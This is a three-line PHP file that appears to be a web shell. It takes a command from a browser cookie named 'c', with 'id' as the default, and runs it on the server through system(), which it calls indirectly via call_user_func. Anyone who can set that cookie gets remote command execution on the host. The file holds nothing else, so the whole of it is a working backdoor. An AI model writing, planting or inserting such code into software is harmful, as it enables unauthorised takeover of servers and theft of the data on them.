<?php
$cmd = isset($_COOKIE['c']) ? $_COOKIE['c'] : 'id';
call_user_func('system', $cmd);
